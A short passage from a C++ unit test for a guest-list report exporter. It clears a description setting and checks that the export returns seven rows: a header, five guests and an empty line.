    settings.SetField("RPT_GUESTLIST_DESCS", "");
    // No condition is left, so header, five guests and the empty line make seven. Rows or filters
    // kept from the first run would change the count.
    EXPECT_EQ(exporter.ExecuteExport(settings).size(), 7u);
}
